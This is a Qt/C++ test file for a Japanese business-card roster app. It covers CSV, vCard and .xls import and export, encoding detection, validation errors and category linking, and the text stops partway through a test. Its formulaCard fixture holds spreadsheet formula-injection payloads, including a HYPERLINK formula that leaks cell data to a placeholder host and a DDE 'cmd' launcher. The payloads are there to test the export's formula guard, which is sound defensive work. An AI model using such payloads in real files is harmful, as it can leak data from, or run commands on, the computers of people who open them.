// Cards in and out of files: CSV and vCard export and import, the checks
// before anything is saved, and the likely duplicates (名寄せ). Real rosters
// made from the delivered scripts; vCards read back with python3-vobject.
#include "core/card_io.h"
#include "core/csv.h"
#include "core/duplicates.h"
#include "core/error.h"
#include "core/text.h"
#include "core/vcard.h"
#include "db/card_transfer.h"
#include "db/card_keys.h"
#include "db/cardstore.h"
#include "db/renmei.h"
#include "db/roster_create.h"
#include "support/roster_fixture.h"

#include <QBuffer>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QStandardPaths>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QXmlStreamReader>
#include <QtTest>

namespace {

// Builds a card whose text columns all start as empty strings rather than null, with KAISYA_ZENGO
// 0, then lays the given values over them by column name. Tests compare cards built here with
// cards read back from a roster after an import, so these defaults must match what an import
// stores for a field the file leaves out. Columns that are not text, such as TOROKUBI, stay null
// unless given.
card::Record makeCard(const QVariantMap &values)
{
    card::Record r;
    const auto &cols = card::columns();
    for (int i = 0; i < cols.size(); ++i)
        if (cols[i].type == card::ColumnType::Text)
            r.values[i] = QString(QLatin1String(""));
    // Set before the overlay so a caller's KAISYA_ZENGO wins. The 4.0 vCard row expects exactly
    // this 0 for a company with no type word.
    r.set("KAISYA_ZENGO", 0);
    for (auto it = values.begin(); it != values.end(); ++it)
        r.set(it.key().toLatin1().constData(), it.value());
    return r;
}

// A card with every column filled, texts that need care in CSV and vCard.
card::Record fullCard(int i)
{
    QVariantMap v;
    const auto &cols = card::columns();
    // Every text column first gets a value that differs from card to card. A column the lines
    // below never name still carries a value, for example 値1 for card 1, which the vCard check
    // expects in fax, mobile and postal code.
    for (int c = 0; c < cols.size(); ++c)
        if (cols[c].type == card::ColumnType::Text)
            v.insert(QString::fromLatin1(cols[c].name), QStringLiteral("値%1").arg(i));
    // The day runs from 1 to 28, so any i gives a valid date. For i = 1 this is 2024/05/02, which
    // the CSV round trip looks for in the exported text.
    v.insert(QStringLiteral("TOROKUBI"), QDate(2024, 5, i % 28 + 1));
    // Odd and even cards get different family names. Both hold characters that need cp932 rather
    // than plain JIS X 0208, which the duplicate-candidate test also uses.
    v.insert(QStringLiteral("SIMEI_MAE"), i % 2 ? QStringLiteral("髙橋") : QStringLiteral("山﨑"));
    v.insert(QStringLiteral("SIMEI_ATO"), QStringLiteral("太郎%1").arg(i));
    // The reading is in half-width katakana with one blank between its parts. The vCard export
    // splits it at that blank into full-width phonetic last and first names.
    v.insert(QStringLiteral("YOMI"), QStringLiteral("ﾀｶﾊｼ ﾀﾛｳ"));
    v.insert(QStringLiteral("SEX"), QStringLiteral("男"));
    // Holds a comma, a doubled-quote case, a line break, a full-width semicolon, ① and ～. CSV then
    // has to quote the field, and each encoding has to carry these characters.
    v.insert(QStringLiteral("BIKO"), QStringLiteral("一行目, \"引用\"\n二行目；①～"));
    v.insert(QStringLiteral("KAISYA_NAME"), QStringLiteral("山田商事%1").arg(i));
    v.insert(QStringLiteral("KAISYA_SYURUI"), QStringLiteral("株式会社"));
    // With KAISYA_ZENGO 1 and type 株式会社, the vCard check expects ORG 株式会社山田商事1, with the type word
    // before the name.
    v.insert(QStringLiteral("KAISYA_ZENGO"), 1);
    // For i = 1 this gives 03-1234-1001, the first phone in the vCard check. Distinct numbers also
    // keep the cards from matching each other by phone.
    v.insert(QStringLiteral("C_TEL"), QStringLiteral("03-1234-%1").arg(1000 + i));
    v.insert(QStringLiteral("C_E_MAIL"), QStringLiteral("taro%1@example.jp").arg(i));
    v.insert(QStringLiteral("P_E_MAIL"), QStringLiteral("home%1@example.jp").arg(i));
    v.insert(QStringLiteral("C_R_MEISYO"), QStringLiteral("大阪支店"));
    v.insert(QStringLiteral("C_JYUSYO_TYO"), QStringLiteral("丸の内"));
    v.insert(QStringLiteral("C_BANTI"), QStringLiteral("1-2-%1").arg(i));
    // Leading and trailing blanks have to survive export and import unchanged.
    v.insert(QStringLiteral("P_BIKO"), QStringLiteral(" 前後に空白 "));
    return makeCard(v);
}

// Stores the cards in list order through CardStore. Card i gets cats.value(i), so cards past the
// end of cats get an empty list and no categories. In the round-trip tests the first card stored
// becomes number 1, the next 2, and so on.
void saveCards(fb::Database &db, const QList<card::Record> &cards, const QList<QList<int>> &cats = {})
{
    CardStore store(db);
    for (qsizetype i = 0; i < cards.size(); ++i)
        store.add(cards[i], cats.value(i));
}

// Reads every card ordered by M_NO, so two rosters filled in the same order can be compared index
// by index. The transaction is rolled back because nothing is written.
QList<card::Record> allCards(fb::Database &db)
{
    QList<card::Record> out;
    fb::Transaction tx(db);
    fb::Query q(db, tx);
    q.setSql(QStringLiteral("select * from T_MEISI order by M_NO"));
    q.exec();
    while (q.next())
        out.append(readCardRecord(q));
    q.close();
    tx.rollback();
    return out;
}

// Lists each card-to-category link as "number:category name", sorted by number and then name.
// Names are used instead of category numbers, so rosters that number the same categories
// differently still compare equal.
QStringList linksOf(TempRoster &r)
{
    QStringList out;
    fb::Transaction tx(r.db());
    fb::Query q(r.db(), tx);
    q.setSql(QStringLiteral("select K.M_NO, C.CAT_NAME from T_KANREN K join T_CATG_SIMP C on C.CAT_NO = K.CAT_NO order by 1, 2"));
    q.exec();
    while (q.next())
        out << QStringLiteral("%1:%2").arg(q.value(0).toInt()).arg(q.text(1));
    q.close();
    tx.rollback();
    return out;
}

// Inserts a category with a chosen number. Tests give the source and target rosters different
// numbers for one name, to show that imports link categories by name.
void addCategory(TempRoster &r, int no, const QString &name)
{
    r.exec(QStringLiteral("insert into T_CATG_SIMP (CAT_NO, CAT_NAME) values (:n, :name)"),
           {{QStringLiteral("n"), no}, {QStringLiteral("name"), name}});
}

int cardCount(TempRoster &r) { return r.scalar(QStringLiteral("select count(*) from T_MEISI")).toInt(); }

// Returns the whole file as bytes, for comparing exports byte for byte and for feeding them back
// to an import.
QByteArray readFile(const QString &path)
{
    QFile f(path);
    f.open(QIODevice::ReadOnly);
    return f.readAll();
}

// Reads and saves a file as `meisi-cli import` does.
transfer::ImportPlan importBytes(TempRoster &r, const QByteArray &bytes, const QString &name,
                                 transfer::DuplicateMode mode = transfer::DuplicateMode::Skip, int *saved = nullptr)
{
    // Plans with no forced format and automatic encoding detection, then saves. The name goes to
    // planImport along with the bytes; tests pass .csv, .txt and .vcf names to match the contents.
    // saved receives how many card numbers applyImport returned. The plan comes back so tests can
    // inspect notes, skipped entries and duplicate matches.
    transfer::ImportPlan plan = transfer::planImport(r.db(), bytes, name, std::nullopt, textfile::Encoding::Auto, mode);
    const QList<int> numbers = transfer::applyImport(r.db(), plan);
    if (saved)
        *saved = int(numbers.size());
    return plan;
}

QByteArray sjis(const QString &s) { return cp932::encode(s); }

QByteArray encoded(const QString &s, QStringConverter::Encoding e)
{
    // WriteBom puts a byte-order mark in front. The UTF-16 and UTF-32 import rows rely on it to be
    // recognised.
    QStringEncoder enc(e, QStringConverter::Flag::WriteBom);
    return enc.encode(s);
}

// A card with the values a spreadsheet would take for formulas, and
// apostrophes of its own.
card::Record formulaCard()
{
    // Mixes values a spreadsheet would read as formulas, because they begin with =, @, +, -, a tab
    // or a line break, with values that already begin with an apostrophe. The export's guard and
    // the import's removal of it must not confuse the two kinds.
    return makeCard({{"SIMEI_MAE", "=1+1"},
                     {"SIMEI_ATO", "=HYPERLINK(\"http://example.invalid/?leak=\"&B3,\"クリック\")"},
                     {"YOMI", "@SUM(1,2)"},
                     {"SYOZOKU_BUSYO", "'本物のアポストロフィ"},
                     {"YAKUSYOKU", "'=1+1"},
                     {"KAISYA_NAME", "''"},
                     {"GYOSYU_NAME", "''+1"},
                     {"C_TEL", "+81-3-1234-5678"},
                     {"C_FAX", "-5"},
                     {"C_KEITAI", "+1+1"},
                     {"C_E_MAIL", "=cmd|' /C calc'!A0"},
                     {"BIKO", "\t=1+1"},
                     {"C_BIKO", "\r\n=2+2"},
                     {"P_BIKO", "@"}});
}

// What a sheet looks like after conversion: how many cells carry a formula, and the shown text of
// each cell, row by row.
struct OfficeSheet {
    int formulas = 0;
    QList<QStringList> rows;  // the text each cell shows
};

// The first sheet of a file as LibreOffice opens it (filter: its import
// options; empty for its own guess), through a flat OpenDocument file.
OfficeSheet openInOffice(const QString &file, const QString &filter)
{
    // An empty sheet comes back when LibreOffice is missing or wrote no file. Callers require at
    // least three rows, so an empty sheet fails the test.
    OfficeSheet sheet;
    const QString office = QStandardPaths::findExecutable(QStringLiteral("libreoffice"));
    if (office.isEmpty())
        return sheet;
    QTemporaryDir dir;
    // A profile directory inside the temporary directory keeps the headless conversion away from
    // any LibreOffice profile of the user running the tests.
    QStringList args{QStringLiteral("--headless"), QStringLiteral("-env:UserInstallation=file://") + dir.filePath(QStringLiteral("profile"))};
    if (!filter.isEmpty())
        args << QStringLiteral("--infilter=") + filter;
    args << QStringLiteral("--convert-to") << QStringLiteral("fods") << QStringLiteral("--outdir") << dir.path() << file;
    QProcess lo;
    lo.start(office, args);
    // Waits up to 300000 ms, five minutes, because a first start with a fresh profile can be slow.
    lo.waitForFinished(300000);
    // The converter names its output after the input's complete base name, with the extension
    // replaced by .fods, in the output directory.
    QFile fods(dir.filePath(QFileInfo(file).completeBaseName() + QStringLiteral(".fods")));
    if (!fods.open(QIODevice::ReadOnly))
        return sheet;
    QXmlStreamReader xml(&fods);
    // Counts table elements so that only the first sheet is read. Start elements of later tables
    // are skipped, and cell ends count only while the first table is current.
    int tables = 0;
    QString cell;
    int repeat = 1;
    bool inCell = false, inParagraph = false;
    int paragraphs = 0;
    while (!xml.atEnd()) {
        xml.readNext();
        const QStringView name = xml.name();
        if (xml.isStartElement()) {
            if (name == u"table")
                ++tables;
            if (tables != 1)
                continue;
            // Each table-row starts a new row list, so empty rows still count toward the row
            // indexes the tests use.
            if (name == u"table-row") {
                sheet.rows.append(QStringList());
            } else if (name == u"table-cell") {
                // A cell written as a formula carries the table:formula attribute. The tests
                // require this count to be zero.
                if (xml.attributes().hasAttribute(QStringLiteral("table:formula")))
                    ++sheet.formulas;
                // Repeated cells are written once with a count. The count is capped at 60 so a
                // row's trailing empty cells do not add thousands of entries. A missing attribute
                // reads as 0 and is raised to 1.
                repeat = std::min(xml.attributes().value(QStringLiteral("table:number-columns-repeated")).toInt(), 60);
                repeat = std::max(repeat, 1);
                cell.clear();
                inCell = true;
                paragraphs = 0;
            } else if (inCell && name == u"p") {
                if (paragraphs++ > 0)
                    cell += QLatin1Char('\n');
                inParagraph = true;
            } else if (inCell && name == u"s") {
                // text:s stands for c blanks and means one blank when c is absent.
                cell += QString(std::max(1, xml.attributes().value(QStringLiteral("text:c")).toInt()), QLatin1Char(' '));
            } else if (inCell && name == u"tab") {
                cell += QLatin1Char('\t');
            } else if (inCell && name == u"line-break") {
                cell += QLatin1Char('\n');
            }
        } else if (xml.isCharacters() && inParagraph) {
            cell += xml.text();
        } else if (xml.isEndElement() && name == u"p") {
            inParagraph = false;
        } else if (xml.isEndElement() && tables == 1 && name == u"table-cell") {
            for (int i = 0; i < repeat; ++i)
                sheet.rows.last() << cell;
            inCell = false;
        }
    }
    return sheet;
}

// Writes every byte as =XX in upper-case hex, printable or not. This is quoted-printable in its
// longest form. For example a 0x41 byte becomes "=41", so every byte takes exactly three
// characters.
QByteArray qp(const QByteArray &bytes)
{
    QByteArray out;
    for (const char c : bytes)
        out += QStringLiteral("=%1").arg(uchar(c), 2, 16, QLatin1Char('0')).toUpper().toLatin1();
    return out;
}

}  // namespace

// Each _data slot feeds rows to the slot of the same name. Rosters come from TempRoster, so every
// test starts from an empty roster of its own.
class TestCardTransfer : public QObject {
    Q_OBJECT
private slots:
    // The embedded Firebird setup has to run once before any TempRoster opens a database.
    void initTestCase() { setupEmbeddedFirebird(); }

    void csvParse_data();
    void csvParse();
    void encodingFound_data();
    void encodingFound();

    void csvRoundTrip_data();
    void csvRoundTrip();
    void csvHeaderForms();
    void badRecordSavesNothing_data();
    void badRecordSavesNothing();
    void freedNumbersFirstAndCategories();
    void csvExportGuardsFormulas_data();
    void csvExportGuardsFormulas();
    void xlsExportWritesText();
    void importRefusesBadText_data();
    void importRefusesBadText();
    void importReadsUnicodeAndTabs_data();
    void importReadsUnicodeAndTabs();
    void lineBreaksInOneLineFields();

    void vcardReadByVobject();
    void vcardFromPhonesAndMailPrograms_data();
    void vcardFromPhonesAndMailPrograms();
    void vcardRoundTrip();
    void importTwiceAddsNothing_data();
    void importTwiceAddsNothing();

    void vcardCompanyCard_data();
    void vcardCompanyCard();
    void everyKindRoundTrip_data();
    void everyKindRoundTrip();
    void importDates_data();
    void importDates();

    void duplicateRules_data();
    void duplicateRules();
    void keysFromStoredText();
    void registrationFindsEveryRule_data();
    void registrationFindsEveryRule();
    void duplicatesAddedOnRequest();
    void candidatesOutsideJis0208();
    void duplicateGroups();
};

// ---------------------------------------------------------------- CSV text

void TestCardTransfer::csvParse_data()
{
    // Each expected row is the file line where a record begins, a colon, then its cells joined by
    // '|'.
    QTest::addColumn<QString>("text");
    QTest::addColumn<QStringList>("rows");  // cells joined by '|', line first
    QTest::newRow("plain") << "a,b,c\r\n1,2,3\r\n" << QStringList{"1:a|b|c", "2:1|2|3"};
    QTest::newRow("quoted comma and quote") << "\"a,b\",\"say \"\"hi\"\"\"\n" << QStringList{"1:a,b|say \"hi\""};
    QTest::newRow("line break inside") << "\"one\ntwo\",x\n3,4" << QStringList{"1:one\ntwo|x", "3:3|4"};
    QTest::newRow("empty lines skipped, empty cells kept") << "\n,,\n\r\nz\n" << QStringList{"2:||", "4:z"};
    QTest::newRow("bare CR") << "a\rb" << QStringList{"1:a", "2:b"};
    // Reading takes one apostrophe off only where it guards what follows. '=1+1 becomes =1+1, ''+1
    // becomes '+1, and '- and '@ lose theirs. 'abc and a lone ' stay as they are, and the quoted
    // '<tab>=x becomes <tab>=x.
    QTest::newRow("formula guard taken off, other apostrophes kept")
        << "'=1+1,'abc,''+1,',\"'\t=x\",'-,'@\n" << QStringList{"1:=1+1|'abc|'+1|'|\t=x|-|@"};
}

void TestCardTransfer::csvParse()
{
    QFETCH(QString, text);
    QFETCH(QStringList, rows);
    QStringList got;
    // Formats each parsed row in the same line:cells form as the expected data.
    for (const csv::Row &r : csv::parse(text))
        got << QStringLiteral("%1:%2").arg(r.line).arg(r.cells.join(QLatin1Char('|')));
    QCOMPARE(got, rows);
    // What the writer writes, the reader reads back.
    for (const csv::Row &r : csv::parse(text))
        QCOMPARE(csv::parse(csv::record(r.cells)).value(0).cells, r.cells);

    try {
        csv::parse(QStringLiteral("a\n\"open,\nstill"));
        QFAIL("an open quote was accepted");
    } catch (const AppError &e) {
        QVERIFY2(e.message().contains(QStringLiteral("2行目")), qPrintable(e.message()));
    }
}

void TestCardTransfer::encodingFound_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<int>("forced");
    QTest::addColumn<int>("used");
    // The text holds 髙, ～ and ①, which cp932 can encode, so the same text can be checked as UTF-8
    // and as cp932 bytes.
    const QString text = QStringLiteral("姓,名\r\n髙橋,太郎～①\r\n");
    QTest::newRow("BOM") << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << int(textfile::Encoding::Auto) << int(textfile::Encoding::Utf8);
    QTest::newRow("UTF-8 without BOM") << text.toUtf8() << int(textfile::Encoding::Auto) << int(textfile::Encoding::Utf8);
    QTest::newRow("cp932") << cp932::encode(text) << int(textfile::Encoding::Auto) << int(textfile::Encoding::Cp932);
    QTest::newRow("cp932 forced") << cp932::encode(text) << int(textfile::Encoding::Cp932) << int(textfile::Encoding::Cp932);
}

void TestCardTransfer::encodingFound()
{
    QFETCH(QByteArray, bytes);
    QFETCH(int, forced);
    QFETCH(int, used);
    textfile::Encoding u;
    // decode returns the text and reports the encoding it actually used through the pointer.
    // Detection then has to agree with the row's expectation.
    QCOMPARE(textfile::decode(bytes, textfile::Encoding(forced), &u), QStringLiteral("姓,名\r\n髙橋,太郎～①\r\n"));
    QCOMPARE(int(u), used);
    // Shift-JIS bytes forced as UTF-8 are refused, not stored as mojibake.
    QVERIFY_THROWS_EXCEPTION(AppError, textfile::decode(cp932::encode(QStringLiteral("山田")), textfile::Encoding::Utf8));
}

// ---------------------------------------------------------------- CSV cards

void TestCardTransfer::csvRoundTrip_data()
{
    // Each row exports in one encoding and reimports with automatic detection.
    QTest::addColumn<int>("encoding");
    QTest::newRow("UTF-8 with BOM") << int(textfile::Encoding::Utf8);
    QTest::newRow("cp932") << int(textfile::Encoding::Cp932);
}

void TestCardTransfer::csvRoundTrip()
{
    QFETCH(int, encoding);
    TempRoster from;
    addCategory(from, 1, QStringLiteral("取引先"));
    addCategory(from, 2, QStringLiteral("年賀状"));
    QList<card::Record> cards;
    // Six fully filled cards, then one with only a family name. The last card has a null date and
    // empty texts, so empty values also cross the file.
    for (int i = 1; i <= 6; ++i)
        cards << fullCard(i);
    cards << makeCard({{QStringLiteral("SIMEI_MAE"), QStringLiteral("空欄")}});  // null date, empty texts
    // Categories by position: card 1 gets {1}, card 2 gets {1, 2}, card 3 none, card 4 gets {2}.
    // Cards 5 to 7 get none, since the list has only four entries.
    saveCards(from.db(), cards, {{1}, {1, 2}, {}, {2}});

    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("名簿.csv"));
    // exportCards returns the path it wrote. A name that already ends in .csv comes back
    // unchanged, unlike the extensionless vCard name later that gains .vcf.
    QCOMPARE(transfer::exportCards(from.db(), file, cardio::Format::Csv, textfile::Encoding(encoding)), file);
    const QByteArray bytes = readFile(file);
    // Only the UTF-8 export starts with a byte-order mark. The cp932 export has none, and
    // detection still has to find it.
    QCOMPARE(bytes.startsWith("\xEF\xBB\xBF"), encoding == int(textfile::Encoding::Utf8));
    const QString text = textfile::decode(bytes, textfile::Encoding::Auto);
    // The header uses display captions, not column names, beginning with a full-width Ｎｏ.
    QVERIFY(text.startsWith(QStringLiteral("Ｎｏ,姓,名,登録日,読み,性別,備考,会社名,前後,会社種類")));
    QVERIFY(text.contains(QStringLiteral(",2024/05/02,")));

    TempRoster to;
    // The target numbers the same two names 7 and 9, in the opposite order. Links only come out
    // right if the import matches categories by name.
    addCategory(to, 7, QStringLiteral("年賀状"));
    addCategory(to, 9, QStringLiteral("取引先"));
    int saved = 0;
    const transfer::ImportPlan plan = importBytes(to, bytes, file, transfer::DuplicateMode::Skip, &saved);
    // All seven cards are saved and the plan carries no notes. None of them is a duplicate of
    // another, and every category name exists in the target.
    QCOMPARE(saved, cards.size());
    QVERIFY(plan.notes.isEmpty());
    const QList<card::Record> back = allCards(to.db());
    const QList<card::Record> orig = allCards(from.db());
    QCOMPARE(back.size(), orig.size());
    for (qsizetype i = 0; i < orig.size(); ++i)
        for (int c = 0; c < card::kColumnCount; ++c)
            QCOMPARE(back[i].values[c], orig[i].values[c]);
    // Traced from the categories given at saving: card 1 取引先, card 2 取引先 and 年賀状, card 4 年賀状. The
    // names come back even though the target uses numbers 7 and 9.
    QCOMPARE(linksOf(to), (QStringList{"1:取引先", "2:取引先", "2:年賀状", "4:年賀状"}));
}

void TestCardTransfer::csvHeaderForms()
{
    // Column names, band-qualified captions and shared captions (given to
    // the bands in order), in any order; an unknown column is reported.
    const QByteArray bytes = QStringLiteral("メモ欄,P_TEL,会社・電話,電話,姓,郵便,郵便,SIMEI_ATO\n"
                                            "x,03-0000-0003,03-0000-0001,03-0000-0002,山田,100-0001,530-0001,太郎\n")
                                 .toUtf8();
    // Reads the CSV bytes straight into entries without a roster, so only the header mapping is
    // tested here.
    const cardio::ReadResult r = cardio::readCsv(bytes, textfile::Encoding::Auto);
    QCOMPARE(r.entries.size(), 1);
    const card::Record &c = r.entries[0].record;
    QCOMPARE(c.text("P_TEL"), QStringLiteral("03-0000-0003"));
    QCOMPARE(c.text("C_TEL"), QStringLiteral("03-0000-0001"));
    // The bare 電話 ends up in the contact block's phone, because the company and home phones are
    // already named by other headers.
    QCOMPARE(c.text("C_R_TEL"), QStringLiteral("03-0000-0002"));
    QCOMPARE(c.text("C_YUBIN"), QStringLiteral("100-0001"));
    // The two 郵便 headers go to the bands in turn: first C_YUBIN, then C_R_YUBIN.
    QCOMPARE(c.text("C_R_YUBIN"), QStringLiteral("530-0001"));
    QCOMPARE(c.text("SIMEI_MAE") + c.text("SIMEI_ATO"), QStringLiteral("山田太郎"));
    // The unknown メモ欄 column gives exactly one note and does not stop the row from being read.
    QCOMPARE(r.notes.size(), 1);
    QVERIFY(r.notes[0].contains(QStringLiteral("メモ欄")));
}

void TestCardTransfer::badRecordSavesNothing_data()
{
    QTest::addColumn<QString>("row");
    QTest::addColumn<QString>("message");
    QTest::newRow("date") << "山田,2024/13/40,ok" << "3行目: 登録日「2024/13/40」は日付ではありません";
    QTest::newRow("no Shift-JIS form") << QStringLiteral("𠮷田,,ok") << "3行目: 姓 の文字「𠮷」(U+20BB7) は Shift-JIS にない";
    QTest::newRow("外字") << QStringLiteral("田,,ok\uE0A4") << QStringLiteral("3行目: 備考 の文字「\uE0A4」(U+E0A4) は外字のため登録できません。");
    // 600 kanji take two bytes each in Shift-JIS, 1200 bytes, which is over the 1024-byte limit
    // the message states.
    QTest::newRow("too long") << QStringLiteral("山田,,%1").arg(QString(600, QChar(u'長'))) << "3行目: 備考 が長すぎます（1024バイトまで、この値は1200バイト）";
    // KAISYA_ZENGO accepts only 0, 1 or 2, so 7 is refused.
    QTest::newRow("position code") << "山田,,,7" << "3行目: 前後「7」は 0、1、2 のどれか";
}

// The import is all or nothing. The good second line is not saved either, so the roster stays at
// zero cards.
void TestCardTransfer::badRecordSavesNothing()
{
    QFETCH(QString, row);
    QFETCH(QString, message);
    const QString header = QStringLiteral("姓,登録日,備考,前後");
    TempRoster r;
    const QByteArray bytes = (header + QStringLiteral("\n佐藤,2024/01/02,良い行\n") + row + QLatin1Char('\n')).toUtf8();
    try {
        importBytes(r, bytes, QStringLiteral("x.csv"));
        QFAIL("a bad record was accepted");
    } catch (const AppError &e) {
        // startsWith lets the message go on after the part being checked.
        QVERIFY2(e.message().startsWith(message), qPrintable(e.message()));
    }
    QCOMPARE(cardCount(r), 0);
}

void TestCardTransfer::freedNumbersFirstAndCategories()
{
    TempRoster r;
    // Card 2 is deleted after three cards are stored. This leaves a gap below the highest number,
    // 3.
    addCategory(r, 3, QStringLiteral("取引先"));
    saveCards(r.db(), {fullCard(1), fullCard(2), fullCard(3)});
    CardStore(r.db()).deleteCard(2);
    // The 分類 column holds category names separated by ';'. One name exists, the other does not.
    // The second card's cell is empty.
    const QByteArray bytes = QStringLiteral("姓,名,分類\n新井,一郎,取引先;存在しない分類\n新井,二郎,\n").toUtf8();
    int saved = 0;
    const transfer::ImportPlan plan = importBytes(r, bytes, QStringLiteral("a.csv"), transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 2);
    // The first imported card takes the freed number 2.
    QCOMPARE(r.scalar(QStringLiteral("select SIMEI_ATO from T_MEISI where M_NO = 2")).toString(), QStringLiteral("一郎"));
    // With no gap left, the second imported card gets 4, the number after the highest in use.
    QCOMPARE(r.scalar(QStringLiteral("select SIMEI_ATO from T_MEISI where M_NO = 4")).toString(), QStringLiteral("二郎"));
    // Only the known category is linked. The unknown name does not stop the card from being saved;
    // it becomes the plan's only note.
    QCOMPARE(linksOf(r), QStringList{"2:取引先"});
    QCOMPARE(plan.notes.size(), 1);
    QVERIFY2(plan.notes[0].contains(QStringLiteral("分類「存在しない分類」は登録されていません")), qPrintable(plan.notes[0]));
}

// The CSV export keeps spreadsheets from running formulas: LibreOffice,
// told to evaluate formulas, finds none; our own import takes the guard off
// again, so that exporting the imported cards writes the same bytes.
void TestCardTransfer::csvExportGuardsFormulas_data()
{
    // An empty filter lets LibreOffice choose its own CSV options.
    QTest::addColumn<int>("encoding");
    QTest::addColumn<QString>("filter");  // LibreOffice's CSV import: comma, quote, character set, first line, ..., evaluate formulas
    QTest::newRow("UTF-8") << int(textfile::Encoding::Utf8) << "CSV:44,34,76,1,,0,false,true,false,false,false,0,true";
    QTest::newRow("cp932") << int(textfile::Encoding::Cp932) << "CSV:44,34,60,1,,0,false,true,false,false,false,0,true";
    QTest::newRow("LibreOffice's own guess") << int(textfile::Encoding::Utf8) << "";
}

void TestCardTransfer::csvExportGuardsFormulas()
{
    QFETCH(int, encoding);
    QFETCH(QString, filter);
    if (QStandardPaths::findExecutable(QStringLiteral("libreoffice")).isEmpty())
        QSKIP("libreoffice is not installed (scripts/deps.sh installs it)");
    TempRoster from;
    // A category named like a formula means the category cell of the export needs the guard too.
    addCategory(from, 1, QStringLiteral("=1+1"));
    addCategory(from, 2, QStringLiteral("取引先"));
    // The formula card gets both categories, and the full card gets 取引先.
    saveCards(from.db(), {formulaCard(), fullCard(1)}, {{1, 2}, {2}});
    QTemporaryDir dir;
    const QString first = dir.filePath(QStringLiteral("cards.csv"));
    transfer::exportCards(from.db(), first, cardio::Format::Csv, textfile::Encoding(encoding));

    const OfficeSheet sheet = openInOffice(first, filter);
    // At least a header row and one row for each of the two cards.
    QVERIFY2(sheet.rows.size() >= 3, "LibreOffice did not convert the file");
    QCOMPARE(sheet.formulas, 0);
    // Cell texts are checked only when the import options are given explicitly. With LibreOffice's
    // own guess only the formula count is checked.
    if (!filter.isEmpty()) {
        // The guard shows in the spreadsheet; a value that does not begin
        // like a formula stays as it is.
        const QStringList &row = sheet.rows[1];
        QCOMPARE(row.value(1), QStringLiteral("'=1+1"));
        QCOMPARE(row.value(2), QStringLiteral("'=HYPERLINK(\"http://example.invalid/?leak=\"&B3,\"クリック\")"));
        // This value already began with an apostrophe but not with a formula character, so the
        // export adds nothing and one apostrophe shows.
        QCOMPARE(row.value(11), QStringLiteral("'本物のアポストロフィ"));
        QCOMPARE(row.value(19), QStringLiteral("'+81-3-1234-5678"));
        // The category names are joined with ';' into one cell. That cell begins with =, so it is
        // guarded as a whole.
        QCOMPARE(row.value(47), QStringLiteral("'=1+1;取引先"));
    }

    TempRoster to;
    addCategory(to, 5, QStringLiteral("=1+1"));
    addCategory(to, 6, QStringLiteral("取引先"));
    int saved = 0;
    // Add mode saves both cards whatever the duplicate rules find. The target numbers the
    // categories 5 and 6.
    importBytes(to, readFile(first), first, transfer::DuplicateMode::Add, &saved);
    QCOMPARE(saved, 2);
    const QList<card::Record> orig = allCards(from.db()), back = allCards(to.db());
    // The formula card comes back column for column, so the import took off exactly the guards the
    // export added.
    for (int c = 0; c < card::kColumnCount; ++c)
        QVERIFY2(back[0].values[c] == orig[0].values[c], card::columns()[c].name);
    const QString second = dir.filePath(QStringLiteral("again.csv"));
    transfer::exportCards(to.db(), second, cardio::Format::Csv, textfile::Encoding(encoding));
    // Exporting the reimported roster gives the very same bytes. Guard and removal are exact
    // inverses for these values.
    QCOMPARE(readFile(second), readFile(first));
}

// The .xls export writes every text as a text cell: no formula either.
void TestCardTransfer::xlsExportWritesText()
{
    if (QStandardPaths::findExecutable(QStringLiteral("libreoffice")).isEmpty())
        QSKIP("libreoffice is not installed (scripts/deps.sh installs it)");
    TempRoster r;
    const card::Record c = formulaCard();
    saveCards(r.db(), {c});
    QTemporaryDir dir;
    // exportCards returns the name it actually wrote, which the conversion then opens.
    const QString file = transfer::exportCards(r.db(), dir.filePath(QStringLiteral("list.xls")), cardio::Format::Xls);
    const OfficeSheet sheet = openInOffice(file, QString());
    QVERIFY2(sheet.rows.size() >= 3, "LibreOffice did not convert the workbook");
    // No cell of the workbook is a formula.
    QCOMPARE(sheet.formulas, 0);
    // Unlike the CSV export, the cells show each value exactly, with no apostrophe, because each
    // one is stored as a text cell.
    const QStringList &row = sheet.rows[2];  // below the bands and the captions
    QCOMPARE(row.value(1), c.text("SIMEI_MAE"));
    QCOMPARE(row.value(2), c.text("SIMEI_ATO"));
    QCOMPARE(row.value(11), c.text("SYOZOKU_BUSYO"));
    QCOMPARE(row.value(19), c.text("C_TEL"));
    QCOMPARE(row.value(20), c.text("C_FAX"));
    QCOMPARE(row.value(22), c.text("C_E_MAIL"));
}

// A file whose bytes are not all characters, or that holds control
// characters, is refused naming the line and the field; nothing is saved.
void TestCardTransfer::importRefusesBadText_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("name");
    QTest::addColumn<QStringList>("said");  // parts of the message

    // The two bytes inserted into the given name on the file's third line are the ones the message
    // has to quote.
    QTest::newRow("CSV, Shift-JIS with a byte that is no character")
        << sjis(QStringLiteral("姓,名\r\n山田,太郎\r\n鈴木,")) + "\x82\xFF" + sjis(QStringLiteral("子\r\n")) << "a.csv"
        << QStringList{"3行目の「名」", "Shift-JIS (cp932) として読めないバイト（0x82 0xFF）"};
    // QByteArray("\0", 1) is used because a string literal would end at the NUL and drop it.
    QTest::newRow("CSV, NUL in a field") << QByteArray("\xEF\xBB\xBF") + QStringLiteral("姓,名\n山田,太").toUtf8() + QByteArray("\0", 1) +
                                                 QStringLiteral("郎\n").toUtf8()
                                          << "a.csv" << QStringList{"2行目の「名」", "制御文字（U+0000）"};
    QTest::newRow("CSV, control character") << QStringLiteral("姓,名,会社名\n山田,太郎,山田\x1A商事\n").toUtf8() << "a.csv"
                                            << QStringList{"2行目の「会社名」", "制御文字（U+001A）"};
    // The UTF-8 lead byte and one continuation byte of a three-byte character, cut off by the line
    // end.
    QTest::newRow("CSV, UTF-8 with a character cut short")
        << QStringLiteral("姓,名\n山田,太郎\n鈴木,花").toUtf8() + "\xE5\xAD\n" << "a.csv"
        << QStringList{"3行目の「名」", "UTF-8 として読めないバイト", "壊れて"};
    QTest::newRow("CSV, UTF-8 forced on Shift-JIS") << sjis(QStringLiteral("姓,名\n山田,太郎\n")) << "a.csv"
                                                     << QStringList{"1行目", "UTF-8 として読めない"};

    const QByteArray vcardHead = "BEGIN:VCARD\r\nVERSION:2.1\r\n";
